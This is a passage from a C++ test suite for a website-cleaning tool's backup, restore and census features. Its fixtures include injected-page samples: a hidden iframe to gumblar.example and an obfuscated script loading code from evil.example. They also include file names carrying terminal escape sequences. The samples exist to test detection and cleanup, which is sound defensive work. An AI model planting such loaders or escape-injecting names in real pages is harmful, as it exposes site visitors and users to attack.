// carvemontrix-cli --backup-dir and --restore as a site owner uses them: the originals kept
// outside the tree with a manifest, and put back byte for byte with their owners, modes and
// times, but only where nobody changed a page since; over random trees, and killed at random.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <map>
#include <random>
#include <regex>
#include <sstream>
#include <string>
#include <thread>
#include <tuple>
#include <vector>

#include "cli/backup/manifest.h"
#include "cli/backup/sha256.h"
#include "tests/support/cli_program_test.h"
#include "tests/support/tree_snapshot.h"

namespace carvemontrix::test {
namespace {

namespace fs = std::filesystem;
using Clock = std::chrono::steady_clock;

// The page and its exact result under the default options: the frame and the script are gone and
// the mark is appended. Tests compare whole files with these two strings, so a change to one calls
// for a matching change to the other.
const std::string kInfected =
    "<html><iframe src=http://x></iframe><p>a</p><script>go()</script></html>";
const std::string kCleaned = "<html><p>a</p></html><!--Carvemontrix-->";

// Sets the modification time alone, given in nanoseconds since the epoch; UTIME_OMIT leaves the
// access time as it is. The count is split into whole seconds and the rest, so 1500000000 becomes
// 1 s and 500000000 ns. A failed assertion here leaves this helper but does not end the test that
// called it.
void SetTime(const std::string& path, std::int64_t ns) {
  const struct timespec times[2] = {{0, UTIME_OMIT}, {ns / 1000000000, ns % 1000000000}};
  ASSERT_EQ(::utimensat(AT_FDCWD, path.c_str(), times, 0), 0) << path;
}

class CliBackupRestore : public CliProgramTest {
 protected:
  // Reads the manifest from disk anew at each call, so that a test can compare its entries before
  // and after a run.
  ManifestContents Manifest() const {
    return ReadManifest(ReadFile(folder_.path() / "bk" / std::string(kManifestName)));
  }
};

TEST_F(CliBackupRestore, EachRewrittenFileIsKeptOutsideItsTreeAndNamedInTheManifest) {
  folder_.Write("a/index.html", kInfected);
  folder_.Write("b/index.html", kInfected + "b");
  folder_.Write("b/sub/page.htm", kInfected);
  folder_.Write("b/done.html", kCleaned);
  const ProgramResult cleaned = Run({"-r", "--backup-dir", "bk", "a", "b", "b/done.html"});
  ASSERT_EQ(cleaned.exitCode, 0) << cleaned.errors;
  // Nothing beside the pages: a ".old" in a served folder is served too.
  EXPECT_EQ(folder_.Names(), (std::vector<std::string>{"a", "b", "bk"}));
  const ManifestContents manifest = Manifest();
  EXPECT_EQ(manifest.unreadableLines, std::vector<std::size_t>{});
  ASSERT_EQ(manifest.entries.size(), 3u);  // the marked page was not rewritten
  std::map<std::string, std::string> backups;
  for (const ManifestEntry& entry : manifest.entries) {
    EXPECT_EQ(entry.action, "clean");
    EXPECT_EQ(entry.run, manifest.entries[0].run);
    const std::string saved = ReadFile(folder_.path() / "bk" / entry.backup);
    EXPECT_EQ(Sha256Hex(saved), entry.sha256Before) << entry.backup;
    EXPECT_EQ(Sha256Hex(folder_.Read(entry.path)), entry.sha256After) << entry.path;
    EXPECT_EQ(entry.sizeBefore, saved.size());
    backups[entry.path] = entry.backup;
  }
  // Two roots with one name below them never share a backup.
  const std::string run = manifest.entries[0].run;
  const std::string a = fs::absolute(folder_.path() / "a").lexically_normal().string().substr(1);
  const std::string b = fs::absolute(folder_.path() / "b").lexically_normal().string().substr(1);
  EXPECT_EQ(backups["a/index.html"], run + "/" + a + "/index.html");
  EXPECT_EQ(backups["b/index.html"], run + "/" + b + "/index.html");
  EXPECT_EQ(backups["b/sub/page.htm"], run + "/" + b + "/sub/page.htm");
  EXPECT_EQ(ReadFile(folder_.path() / "bk" / backups["b/index.html"]), kInfected + "b");
  struct stat info {};
  ASSERT_EQ(::stat(folder_.File("bk").c_str(), &info), 0);
  EXPECT_EQ(info.st_mode & 0077, 0u);
}

TEST_F(CliBackupRestore, ABackupFolderOthersMayWriteIsRefusedBeforeAnyFileIsTouched) {
  folder_.Write("site/index.html", kInfected);
  fs::create_directory(folder_.File("bk"));
  // Mode 0777 stands for a folder in which other users could replace a backup or the manifest.
  fs::permissions(folder_.File("bk"), fs::perms::all);
  const ProgramResult result = Run({"--backup-dir", "bk", "site/index.html"});
  EXPECT_EQ(result.exitCode, 1);
  EXPECT_NE(result.errors.find("may be written by others"), std::string::npos) << result.errors;
  EXPECT_EQ(folder_.Read("site/index.html"), kInfected);
  // The refusal comes before the first write, so not even an empty manifest is left behind.
  EXPECT_FALSE(fs::exists(folder_.File("bk/manifest.jsonl")));
}

TEST_F(CliBackupRestore, ARestoreLeavesAPageEditedSinceAloneAndSaysSo) {
  folder_.Write("site/index.html", kInfected);
  folder_.Write("site/edited.html", kInfected);
  folder_.Write("site/gone.html", kInfected);
  const auto before = SnapshotTree(folder_.path() / "site");
  ASSERT_EQ(Run({"-r", "--backup-dir", "bk", "site"}).exitCode, 0);
  folder_.Write("site/edited.html", kCleaned + "<p>news</p>");
  fs::remove(folder_.File("site/gone.html"));

  const ProgramResult restored = Run({"--restore", "bk", "--json"});
  EXPECT_EQ(restored.exitCode, 1);
  EXPECT_NE(restored.errors.find("carvemontrix-cli: site/edited.html: changed since it was "
                                 "cleaned; left as it is; its original is bk/"),
            std::string::npos)
      << restored.errors;
  EXPECT_NE(restored.errors.find("site/gone.html: is gone; --force makes it again"),
            std::string::npos)
      << restored.errors;
  EXPECT_NE(restored.out.find(R"({"path": "site/edited.html", "outcome": "changed")"),
            std::string::npos)
      << restored.out;
  EXPECT_EQ(folder_.Read("site/index.html"), kInfected);
  EXPECT_EQ(folder_.Read("site/edited.html"), kCleaned + "<p>news</p>");
  EXPECT_FALSE(fs::exists(folder_.File("site/gone.html")));

  const ProgramResult forced = Run({"--restore", "bk", "--force", "site/gone.html"});
  EXPECT_EQ(forced.exitCode, 0) << forced.errors;
  EXPECT_EQ(SnapshotTree(folder_.path() / "site")["gone.html"], before.at("gone.html"));
  // Asked again, the restored pages need nothing.
  const ProgramResult again = Run({"--restore", "bk", "site/index.html", "site/gone.html"});
  EXPECT_EQ(again.exitCode, 0) << again.errors;
  EXPECT_NE(again.out.find("already-restored  site/index.html"), std::string::npos) << again.out;
}

TEST_F(CliBackupRestore, ARestoreIsUndoneByItsOwnRunAndADryRunWritesNothing) {
  folder_.Write("site/index.html", kInfected);
  folder_.Write("site/other.html", kInfected);
  ASSERT_EQ(Run({"-r", "--backup-dir", "bk", "site"}).exitCode, 0);
  const auto cleaned = SnapshotTree(folder_.path() / "site");
  // The count before the restores is the base for two checks: a dry run adds no entry, and a
  // restore of one page adds one.
  const std::size_t lines = Manifest().entries.size();

  const ProgramResult dry = Run({"--restore", "bk", "-n", "--json"});
  EXPECT_EQ(dry.exitCode, 0) << dry.errors;
  // The dry run reports the outcome a real one would have, while the tree and the manifest stay
  // the same.
  EXPECT_NE(dry.out.find(R"("outcome": "restored")"), std::string::npos) << dry.out;
  EXPECT_EQ(SnapshotTree(folder_.path() / "site"), cleaned);
  EXPECT_EQ(Manifest().entries.size(), lines);

  ASSERT_EQ(Run({"--restore", "bk", "site/index.html"}).exitCode, 0);
  EXPECT_EQ(folder_.Read("site/index.html"), kInfected);
  EXPECT_EQ(folder_.Read("site/other.html"), kCleaned);  // not under the PATH given
  const ManifestContents manifest = Manifest();
  ASSERT_EQ(manifest.entries.size(), lines + 1);
  // Entries are appended, so the last one belongs to the restore just made. It names what the page
  // held before that restore, which here is the cleaned text.
  const ManifestEntry& undo = manifest.entries.back();
  EXPECT_EQ(undo.action, "restore");
  EXPECT_EQ(undo.path, "site/index.html");

  // Naming the restore's own run puts the cleaned page back. The other page was never restored, so
  // the whole tree is again equal to the snapshot taken after the cleaning.
  const ProgramResult undone = Run({"--restore", "bk", "--run", undo.run});
  EXPECT_EQ(undone.exitCode, 0) << undone.errors;
  EXPECT_EQ(SnapshotTree(folder_.path() / "site"), cleaned);
}

TEST_F(CliBackupRestore, ARestoreEndsWithItsCountsAsTextAndAsJson) {
  for (const char* name : {"site/index.html", "site/edited.html", "site/gone.html"})
    folder_.Write(name, kInfected);
  ASSERT_EQ(Run({"-r", "--backup-dir", "bk", "site"}).exitCode, 0);
  folder_.Write("site/edited.html", kCleaned + "<p>news</p>");
  fs::remove(folder_.File("site/gone.html"));
  const std::string counts =
      "3 of 3 files: 1 restored, 0 already-restored, 1 changed, 1 missing, 0 failed";

  // A dry run has nothing to undo.
  const ProgramResult dry = Run({"--restore", "bk", "-n", "--json", "--quiet", "--summary"});
  EXPECT_TRUE(std::regex_match(
      dry.out, std::regex("\\{\"summary\": \\{\"total\": 3, \"done\": 3, \"outcomes\": "
                          "\\{\"restored\": 1, \"already-restored\": 0, \"changed\": 1, "
                          "\"missing\": 1, \"failed\": 0\\}, \"undo_run\": null, "
                          "\"dry_run\": true\\}\\}\n")))
      << dry.out;
  const ProgramResult restored = Run({"--restore", "bk", "--quiet", "--summary"});
  EXPECT_TRUE(std::regex_match(
      restored.out, std::regex("summary: " + counts + "\n  undo with: carvemontrix-cli --restore " +
                               folder_.File("bk") + " --run [^ \n]+\n")))
      << restored.out;
}

TEST_F(CliBackupRestore, ABackupThatNoLongerHoldsWhatWasSavedIsNotPutBack) {
  folder_.Write("site/index.html", kInfected);
  ASSERT_EQ(Run({"--backup-dir", "bk", "site/index.html"}).exitCode, 0);
  const fs::path backup = folder_.path() / "bk" / Manifest().entries.at(0).backup;
  // The owner's write right is added first so that the append can succeed even on a backup kept
  // read-only.
  fs::permissions(backup, fs::perms::owner_write, fs::perm_options::add);
  // Appending leaves the saved bytes in place and adds to them. The hash of the whole no longer
  // agrees with the manifest, and that alone must stop the restore.
  std::FILE* file = std::fopen(backup.c_str(), "ab");
  ASSERT_NE(file, nullptr);
  std::fputs("<script>evil()</script>", file);
  std::fclose(file);
  const ProgramResult result = Run({"--restore", "bk"});
  EXPECT_EQ(result.exitCode, 1);
  EXPECT_NE(result.errors.find("no longer holds what was saved"), std::string::npos)
      << result.errors;
  // A page with a spoiled backup stays cleaned; the added script does not reach the site.
  EXPECT_EQ(folder_.Read("site/index.html"), kCleaned);
}

TEST_F(CliBackupRestore, AFolderSwappedForALinkLeadsNoRestoreOutOfTheTree) {
  folder_.Write("site/sub/index.html", kInfected);
  ASSERT_EQ(Run({"-r", "--backup-dir", "bk", "site"}).exitCode, 0);
  // Someone who may write the tree puts a link where the folder was, to a page elsewhere that
  // holds what the cleaner wrote.
  fs::rename(folder_.File("site/sub"), folder_.File("moved"));
  // The page behind the link holds exactly what the manifest expects, so comparing hashes would
  // let the restore go on. Only the refusal to pass through the link keeps it from writing there.
  folder_.Write("elsewhere/index.html", kCleaned);
  fs::create_directory_symlink(folder_.File("elsewhere"), folder_.File("site/sub"));
  const ProgramResult result = Run({"--restore", "bk"});
  EXPECT_EQ(result.exitCode, 1);
  EXPECT_EQ(folder_.Read("elsewhere/index.html"), kCleaned);
  // The real page, now under another name, is left alone too: a restore goes by recorded paths and
  // does not search for moved files.
  EXPECT_EQ(folder_.Read("moved/index.html"), kCleaned);
}

TEST_F(CliBackupRestore, RestoreOldPutsBackAnOldWherePageHoldsWhatCleaningItGives) {
  folder_.Write("site/index.html", kInfected);
  folder_.Write("site/index.htm", kInfected + "2");  // its backup is index.htm.old
  folder_.Write("site/edited.html", kInfected);
  folder_.Write("site/links.html", "<a href=http://a>a</a>");
  folder_.Write("site/never.html", "<p>never cleaned</p>");
  ASSERT_EQ(Run({"--backup", "-j", "1", "site/index.html", "site/index.htm", "site/edited.html"})
                .exitCode,
            0);
  // With its link kept it has nothing to remove, and gets its marker and ".old" only on request.
  ASSERT_EQ(Run({"--backup", "--keep-links", "site/links.html"}).exitCode, 0);
  EXPECT_FALSE(fs::exists(folder_.File("site/links.old")));
  ASSERT_EQ(Run({"--backup", "--keep-links", "--mark-clean", "site/links.html"}).exitCode, 0);
  folder_.Write("site/edited.html", kCleaned + "<p>news</p>");
  ::chmod(folder_.File("site/index.html").c_str(), 0640);

  // Cleaned with --keep-links, the page matches only under the same option.
  const ProgramResult restored = Run({"--restore-old", "--backup-dir", "bk", "--json", "site"});
  EXPECT_EQ(restored.exitCode, 1);
  EXPECT_NE(restored.errors.find("site/edited.html: changed since it was cleaned; left as it is"),
            std::string::npos)
      << restored.errors;
  EXPECT_NE(restored.errors.find("site/links.html: changed since it was cleaned"),
            std::string::npos)
      << restored.errors;
  EXPECT_EQ(restored.out.find("never.html"), std::string::npos) << restored.out;
  EXPECT_EQ(folder_.Read("site/index.html"), kInfected);
  EXPECT_EQ(folder_.Read("site/index.htm"), kInfected + "2");
  EXPECT_EQ(folder_.Read("site/edited.html"), kCleaned + "<p>news</p>");
  struct stat info {};
  ASSERT_EQ(::stat(folder_.File("site/index.html").c_str(), &info), 0);
  EXPECT_EQ(info.st_mode & 07777, 0640u);
  EXPECT_EQ(Run({"--restore-old", "--keep-links", "site/links.html"}).exitCode, 0);
  EXPECT_EQ(folder_.Read("site/links.html"), "<a href=http://a>a</a>");

  // What the pages held went to the backup folder: the restore is undone by its run.
  const ManifestContents manifest = Manifest();
  ASSERT_EQ(manifest.entries.size(), 2u);
  const ProgramResult undone = Run({"--restore", "bk", "--run", manifest.entries[0].run});
  EXPECT_EQ(undone.exitCode, 0) << undone.errors;
  EXPECT_EQ(folder_.Read("site/index.html"), kCleaned);
}

TEST_F(CliBackupRestore, AManifestLineThatCannotBeWrittenLeavesThePageAsItWas) {
  folder_.Write("site/index.html", kInfected);
  // A folder in the manifest's place makes opening it for writing fail even for root, whom a
  // missing write right would not stop.
  fs::create_directories(folder_.File("bk/manifest.jsonl"));  // no file can be appended to
  // The folder is closed to others so that the run gets past the check on its rights and reaches
  // the manifest.
  fs::permissions(folder_.File("bk"), fs::perms::owner_all);
  const ProgramResult result = Run({"--backup-dir", "bk", "site/index.html"});
  EXPECT_EQ(result.exitCode, 1);
  EXPECT_NE(result.errors.find("site/index.html: cannot keep what it was: "), std::string::npos)
      << result.errors;
  // The page is replaced only after its line is in the manifest. In the other order, a failure
  // here would leave a changed page that no restore knows of.
  EXPECT_EQ(folder_.Read("site/index.html"), kInfected);
}

TEST_F(CliBackupRestore, TheCensusGoesWithADiffAndInTheJsonSummary) {
  folder_.Write("a.html", kInfected);
  folder_.Write("b.html", kInfected);
  const ProgramResult diff = Run({"--diff", "--census", "a.html", "b.html"});
  EXPECT_EQ(diff.exitCode, 0) << diff.errors;
  EXPECT_NE(diff.out.find("--- a.html\n"), std::string::npos) << diff.out;
  EXPECT_NE(diff.out.find("census: 2 distinct fragments (0 likely injected, 1 likely the site's "
                          "own, 1 unsure)\n  iframe  unsure  2 files  2 times  " +
                          Sha256Hex("<iframe src=http://x></iframe>")),
            std::string::npos)
      << diff.out;
  const ProgramResult json = Run({"-n", "--json", "--census", "a.html", "b.html"});
  EXPECT_NE(json.out.find(", \"census\": {\"distinct\": 2, \"fragments\": [{\"kind\": \"iframe\""),
            std::string::npos)
      << json.out;
  const ProgramResult alone = Run({"-n", "--json", "--census", "--no-summary", "a.html"});
  EXPECT_NE(alone.out.find("\n{\"census\": {\"distinct\": 2,"), std::string::npos) << alone.out;
  EXPECT_EQ(alone.out.find("\"summary\""), std::string::npos) << alone.out;
  EXPECT_EQ(folder_.Read("a.html"), kInfected);
}

// Names and fragments chosen by whoever writes the tree: no readable output of the tools lets
// a terminal obey them or a name start a line of its own.
TEST_F(CliBackupRestore, EveryReadableOutputOfTheToolsQuotesWhatTheTreeChose) {
  const std::string name = "a\x1b[2J\nrestored  forged.html";
  const std::string shownName = R"("site/a\x1b[2J\nrestored  forged.html")";
  // A C1 control sequence introducer and a right-to-left override, in UTF-8, inside a script.
  const std::string script =
      "<script>\xc2\x9b"
      "2J\xe2\x80\xae</script>";
  const std::string shownScript = R"(<script>\xc2\x9b2J\xe2\x80\xae</script>)";
  for (const std::string folder : {"site/", "fresh/"}) {
    folder_.Write(folder + name, "<html>" + script + "</html>");
    folder_.Write(folder + "2" + name, "<html>" + script + "</html>");
  }
  folder_.Write("keep.txt", "host:\x1b]0;owned\a\n");
  ASSERT_EQ(Run({"-r", "--backup-dir", "bk", "--quiet", "site"}).exitCode, 0);
  folder_.Write("site/2" + name, "edited");
  const std::string shownFresh = R"("fresh/a\x1b[2J\nrestored  forged.html")";
  const struct {
    std::vector<std::string> arguments;
    std::string shown;  // what stdout or stderr holds
  } cases[] = {
      {{"--restore", "bk", "-n"}, "restored  " + shownName + "  (put back from \"bk/"},
      {{"--restore", "bk", "-n"},
       R"(carvemontrix-cli: "site/2a\x1b[2J\nrestored  forged.html": changed since it was cleaned)"},
      {{"-r", "-n", "--census", "fresh"},
       shownScript + "\n    why: inline code\n    in " + shownFresh},
      {{"-r", "--diff", "fresh"}, "[-" + shownScript + "-]"},
      {{"--keep-file", "keep.txt", "fresh"},
       R"("the keep-list keep.txt: line 1: 'host:\x1b]0;owned\a' names no host")"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.arguments[0]);
    const ProgramResult result = Run(c.arguments);
    const std::string all = result.out + result.errors;
    EXPECT_NE(all.find(c.shown), std::string::npos) << all;
    for (const std::string obeyed : {"\x1b", "\a", "\xc2\x9b", "\xe2\x80\xae"})
      EXPECT_EQ(all.find(obeyed), std::string::npos) << all;
    EXPECT_EQ(all.find("\nrestored  forged"), std::string::npos) << all;
  }
}

// The whole job on a copy of a real-looking site: a few hundred pages in folders and some web
// archives, an injection campaign in most of them, a video embedded on purpose and an analytics
// script on every page. The census tells the campaign from the site's own fragments; a
// keep-list of the latter keeps them; a cleaning with --backup-dir and a restore give back the
// site as it was, but for a page its owner edited meanwhile, which the restore leaves alone.
TEST_F(CliBackupRestore, ASiteOwnersWholeJob) {
  const std::string video =
      "<iframe width=\"560\" height=\"315\" src=\"https://www.youtube.com/embed/dQw4w9WgXcQ\" "
      "frameborder=\"0\" allowfullscreen></iframe>";
  const std::string analytics =
      "<script>\n  var _gaq = _gaq || [];\n  _gaq.push(['_setAccount', 'UA-123456-1']);\n"
      "  _gaq.push(['_trackPageview']);\n</script>";
  const std::string injectedFrame =
      "<iframe src=\"http://gumblar.example/in.php\" width=1 height=1 style=\"visibility:hidden\">"
      "</iframe>";
  const std::string injectedScript =
      "<script>document.write(unescape('%3Cscript src=http://evil.example/x.js%3E'))</script>";
  constexpr int kPages = 300;
  int injected = 0;
  for (int i = 0; i < kPages; ++i) {
    const std::string folder = "site/" + std::string(i % 3 == 0   ? "news"
                                                     : i % 3 == 1 ? "shop/items"
                                                                  : "about");
    std::string page = "<!DOCTYPE html>\r\n<html><head><title>Page " + std::to_string(i) +
                       "</title>" + analytics + "</head><body><p>Text " + std::to_string(i) +
                       "</p>";
    if (i % 50 == 0) page += video;
    if (i % 10 != 7) {
      page += injectedFrame + injectedScript;
      ++injected;
    }
    page += "</body></html>\r\n";
    const std::string path = folder_.Write(folder + "/p" + std::to_string(i) + ".html", page);
    SetTime(path, 1000000000LL * (1400000000 + i * 1000));
  }
  for (int i = 0; i < 5; ++i) {
    folder_.Write("site/archive/saved" + std::to_string(i) + ".mht",
                  "MIME-Version: 1.0\r\nContent-Type: multipart/related; "
                  "boundary=\"----=_NextPart_000\"\r\n\r\n------=_NextPart_000\r\n"
                  "Content-Type: text/html; "
                  "charset=\"windows-1251\"\r\nContent-Transfer-Encoding: quoted-printable\r\n\r\n"
                  "<html><body>Saved " +
                      std::to_string(i) + injectedFrame +
                      "</body></html>\r\n------=_NextPart_000--\r\n");
  }
  const auto original = SnapshotTree(folder_.path() / "site");

  // The census, from a dry run: the campaign in hundreds of files, the site's own embeds apart.
  const ProgramResult census = Run({"-r", "-n", "--census", "--quiet", "site"});
  ASSERT_EQ(census.exitCode, 0) << census.errors;
  EXPECT_EQ(SnapshotTree(folder_.path() / "site"), original);
  struct Shown {
    std::string text;
    std::string label;
    int files = 0;
  };
  std::map<std::string, Shown> fragments;  // by hash
  const std::regex heading(
      R"(^  ([a-z]+)  (likely injected|likely the site's own|unsure)  (\d+) files?  \d+ times?  ([0-9a-f]{64})$)");
  std::istringstream lines(census.out);
  for (std::string line, text; std::getline(lines, line);) {
    std::smatch match;
    if (!std::regex_match(line, match, heading)) continue;
    std::getline(lines, text);
    fragments[match[4]] = {text, match[2], std::stoi(match[3])};
  }
  ASSERT_EQ(fragments.count(Sha256Hex(injectedFrame)), 1u) << census.out;
  EXPECT_EQ(fragments[Sha256Hex(injectedFrame)].files, injected + 5);
  EXPECT_EQ(fragments[Sha256Hex(injectedScript)].files, injected);
  EXPECT_EQ(fragments[Sha256Hex(video)].files, kPages / 50);
  EXPECT_EQ(fragments[Sha256Hex(analytics)].files, kPages);
  EXPECT_EQ(fragments[Sha256Hex(injectedFrame)].label, "likely injected");
  EXPECT_EQ(fragments[Sha256Hex(injectedScript)].label, "likely injected");
  EXPECT_EQ(fragments[Sha256Hex(video)].label, "likely the site's own");
  EXPECT_EQ(fragments[Sha256Hex(analytics)].label, "likely the site's own");

  // The keep-list the owner writes from it: the video by its host, the analytics by its hash.
  std::string keep = "# our own\nhost:youtube.com\n";
  for (const auto& [hash, fragment] : fragments) {
    if (fragment.text.find("_gaq") != std::string::npos) keep += hash + "\n";
  }
  folder_.Write("keep.txt", keep);
  const ProgramResult cleaned =
      Run({"-r", "--quiet", "--keep-file", "keep.txt", "--backup-dir", "bk", "site"});
  ASSERT_EQ(cleaned.exitCode, 0) << cleaned.errors;
  for (const auto& [name, kept] : original) {
    if (kept.bytes == "/") continue;
    const std::string now = folder_.Read("site/" + name);
    EXPECT_EQ(now.find("gumblar"), std::string::npos) << name;
    EXPECT_EQ(now.find("evil.example"), std::string::npos) << name;
    if (name.ends_with(".html")) {
      EXPECT_NE(now.find(analytics), std::string::npos) << name;
    }
    if (kept.bytes.find(video) != std::string::npos) {
      EXPECT_NE(now.find(video), std::string::npos) << name;
    }
  }
  // A page with nothing but the site's own fragments is left as it was, its time too.
  EXPECT_EQ(Manifest().entries.size(), static_cast<std::size_t>(injected) + 5);
  const auto once = SnapshotTree(folder_.path() / "site");
  for (const auto& [name, kept] : original) {
    if (kept.bytes.find(injectedFrame) != std::string::npos) continue;
    EXPECT_EQ(once.at(name), kept) << name;
  }
  // Cleaned once, the site passes the check, and cleaning it again changes nothing.
  EXPECT_EQ(Run({"--check", "-r", "--keep-file", "keep.txt", "site"}).exitCode, 0);
  ASSERT_EQ(
      Run({"-r", "--quiet", "--keep-file", "keep.txt", "--backup-dir", "bk", "site"}).exitCode, 0);
  EXPECT_EQ(SnapshotTree(folder_.path() / "site"), once);
  EXPECT_EQ(Manifest().entries.size(), static_cast<std::size_t>(injected) + 5);

  // The owner edits a page; a check finds nothing left to clean; the restore leaves the edit.
  const std::string edited = "site/news/p3.html";
  folder_.Write(edited, folder_.Read(edited) + "<p>correction</p>");
  EXPECT_EQ(Run({"--check", "-r", "--keep-file", "keep.txt", "site"}).exitCode, 0);
  const ProgramResult restored = Run({"--restore", "bk"});
  EXPECT_EQ(restored.exitCode, 1);
  EXPECT_NE(restored.errors.find(edited + ": changed since it was cleaned; left as it is"),
            std::string::npos)
      << restored.errors;
  const auto now = SnapshotTree(folder_.path() / "site");
  for (const auto& [name, kept] : original) {
    if (kept.bytes == "/" || "site/" + name == edited) continue;
    EXPECT_EQ(now.at(name), kept) << name;
  }
  EXPECT_NE(now.at("news/p3.html").bytes.find("correction"), std::string::npos);
}

// Random trees: pages and archives, infected or not, at random depths, with random modes and
// times (and owners, as root); cleaned with --backup-dir with random options and jobs, then
// restored: the tree is as it was.
TEST_F(CliBackupRestore, CleaningThenRestoringGivesBackAnyTreeAsItWas) {
  // The seed is new each time and goes into the failure message, so that a failing tree can be
  // made again by setting it here.
  const unsigned seed = std::random_device()();
  SCOPED_TRACE("seed " + std::to_string(seed));
  std::mt19937 random(seed);
  // Gives a number from 0 to n - 1, which makes it fit directly as an index into an array of n.
  const auto pick = [&](int n) { return std::uniform_int_distribution<int>(0, n - 1)(random); };
  // Besides whole fragments there are a script tag that is never closed, a stray end tag, the mark
  // in the middle of a text and bytes that are not valid UTF-8. A restore must give all of them
  // back unchanged.
  const std::string pieces[] = {"<iframe src=http://x></iframe>",
                                "<script>s()</script>",
                                "<noscript>n</noscript>",
                                "http://",
                                "<p>text</p>",
                                "\r\n",
                                "<!--Carvemontrix-->",
                                "<SCRIPT>",
                                "</iframe>",
                                "\xcf\xf0"};
  // The scan does not accept ".txt", so those files should come through with no entry at all.
  const char* extensions[] = {".html", ".htm", ".shtml", ".mht", ".txt"};
  for (int round = 0; round < 8; ++round) {
    SCOPED_TRACE("round " + std::to_string(round));
    TempFolder tree;
    const int files = 1 + pick(40);
    for (int i = 0; i < files; ++i) {
      std::string path = "site";
      // Up to three levels with three names for each, so files often share folders. The number in
      // the file's name keeps two files from having the same path.
      for (int depth = pick(4); depth > 0; --depth) path += "/d" + std::to_string(pick(3));
      path += "/f" + std::to_string(i) + extensions[pick(5)];
      std::string text;
      if (path.ends_with(".mht"))
        text =
            "MIME-Version: 1.0\r\nContent-Type: multipart/related; "
            "boundary=\"----=_NextPart_1\"\r\n\r\n------=_NextPart_1\r\nContent-Type: text/html; "
            "charset=x\r\nContent-Transfer-Encoding: quoted-printable\r\n\r\n";
      for (int n = pick(8); n > 0; --n) text += pieces[pick(10)];
      const std::string written = tree.Write(path, text);
      ::chmod(written.c_str(), static_cast<mode_t>(0400 | pick(0400)));
      // Only root may give files away, so other users run the same test without this part. The
      // mode set just before always has the owner's read right, so that the files can be read at
      // all.
      if (::geteuid() == 0) {
        ASSERT_EQ(::chown(written.c_str(), 1000 + pick(3), 2000 + pick(3)), 0);
      }
      // The time is set after the writing, which would otherwise replace it. A random part below
      // one second shows whether nanoseconds survive as well.
      SetTime(written, 1000000000LL * (1000000000 + pick(100000000)) + pick(1000000000));
    }
    const auto original = SnapshotTree(tree.path() / "site");
    std::vector<std::string> clean{
        "-r", "--quiet", "--backup-dir", "bk", "-j", std::to_string(1 + pick(4)), "site"};
    if (pick(2)) clean.push_back("--keep-links");
    if (pick(3) == 0) clean.push_back("--repeat");
    const ProgramResult cleaned = RunProgram(program_, clean, tree.path());
    // Status 1 is let through, since the restore must give the tree back even if some file could
    // not be cleaned; status 2 ends the test.
    ASSERT_NE(cleaned.exitCode, 2) << cleaned.errors;
    // The second run saves pages that the first has already changed. A restore without --run then
    // has to go back through both runs, not just the latest.
    if (pick(2)) {  // a second run over the same tree, repeats allowed
      const ProgramResult again = RunProgram(
          program_, {"-r", "--quiet", "--repeat", "--backup-dir", "bk", "site"}, tree.path());
      ASSERT_NE(again.exitCode, 2) << again.errors;
    }
    const ProgramResult restored =
        RunProgram(program_, {"--restore", "bk", "--quiet"}, tree.path());
    // Here nothing but full success will do: nobody touched a page after the last cleaning.
    EXPECT_EQ(restored.exitCode, 0) << restored.errors;
    const auto now = SnapshotTree(tree.path() / "site");
    for (const auto& [name, kept] : original) {
      if (kept.bytes == "/") continue;  // a folder's time moves with every rename in it
      ASSERT_TRUE(now.count(name)) << name;
      EXPECT_EQ(now.at(name), kept) << name;
    }
    // The names were looked up one by one above; an equal count adds that no extra file was left
    // in the tree.
    EXPECT_EQ(now.size(), original.size());
  }
}

// Killed with SIGKILL at a random moment of a cleaning with --backup-dir, or of the restore
// after it: every line of the manifest names a backup on disk that holds the page's old bytes,
// and a restore run to its end gives back the tree as it was.
TEST_F(CliBackupRestore, AKilledCleaningOrRestoreStillEndsWithTheTreeAsItWas) {
  const unsigned seed = std::random_device()();
  SCOPED_TRACE("seed " + std::to_string(seed));
  std::mt19937 random(seed);
  constexpr int kFiles = 300;
  const auto writeTree = [&](const TempFolder& tree) {
    for (int i = 0; i < kFiles; ++i) {
      const std::string path =
          tree.Write("site/d" + std::to_string(i % 7) + "/p" + std::to_string(i) + ".html",
                     kInfected + std::string(i * 13 % 3000, 't'));
      SetTime(path, 1000000000LL * (1500000000 + i));
    }
  };
  const std::vector<std::string> clean{"-r", "--quiet", "--backup-dir", "bk", "-j", "2", "site"};
  const std::vector<std::string> restore{"--restore", "bk", "--quiet"};
  // The span of a whole run of each kind, in which the kill falls.
  std::chrono::microseconds cleanSpan{}, restoreSpan{};
  {
    TempFolder timing;
    writeTree(timing);
    auto start = Clock::now();
    ASSERT_EQ(RunProgram(program_, clean, timing.path()).exitCode, 0);
    cleanSpan = std::chrono::duration_cast<std::chrono::microseconds>(Clock::now() - start);
    start = Clock::now();
    ASSERT_EQ(RunProgram(program_, restore, timing.path()).exitCode, 0);
    restoreSpan = std::chrono::duration_cast<std::chrono::microseconds>(Clock::now() - start);
  }
  for (int round = 0; round < 6; ++round) {
    const bool killRestore = round % 2 == 1;
    SCOPED_TRACE(std::string("round ") + std::to_string(round) +
                 (killRestore ? ", restore killed" : ", cleaning killed"));
    TempFolder tree;
    writeTree(tree);
    const auto original = SnapshotTree(tree.path() / "site");
    if (killRestore) {
      ASSERT_EQ(RunProgram(program_, clean, tree.path()).exitCode, 0);
    }
    const auto span = killRestore ? restoreSpan : cleanSpan;
    {
      BackgroundProgram cli(program_, killRestore ? restore : clean, tree.path());
      std::this_thread::sleep_for(std::chrono::microseconds(
          std::uniform_int_distribution<long long>(0, span.count())(random)));
      cli.Kill();
    }
    const fs::path manifestPath = tree.path() / "bk" / std::string(kManifestName);
    const ManifestContents manifest = ReadManifest(ReadFile(manifestPath));
    EXPECT_LE(manifest.unreadableLines.size(), 1u);
    for (const ManifestEntry& entry : manifest.entries) {
      const std::string saved = ReadFile(tree.path() / "bk" / entry.backup);
      ASSERT_EQ(Sha256Hex(saved), entry.sha256Before) << entry.backup << " is not on disk whole";
    }
    // Killed before its first line, the cleaning has replaced no page yet.
    if (fs::exists(manifestPath)) {
      const ProgramResult finished = RunProgram(program_, restore, tree.path());
      EXPECT_EQ(finished.exitCode, 0) << finished.errors;
    }
    const auto now = SnapshotTree(tree.path() / "site");
    for (const auto& [name, kept] : original) {
      if (kept.bytes == "/") continue;
      ASSERT_TRUE(now.count(name)) << name;
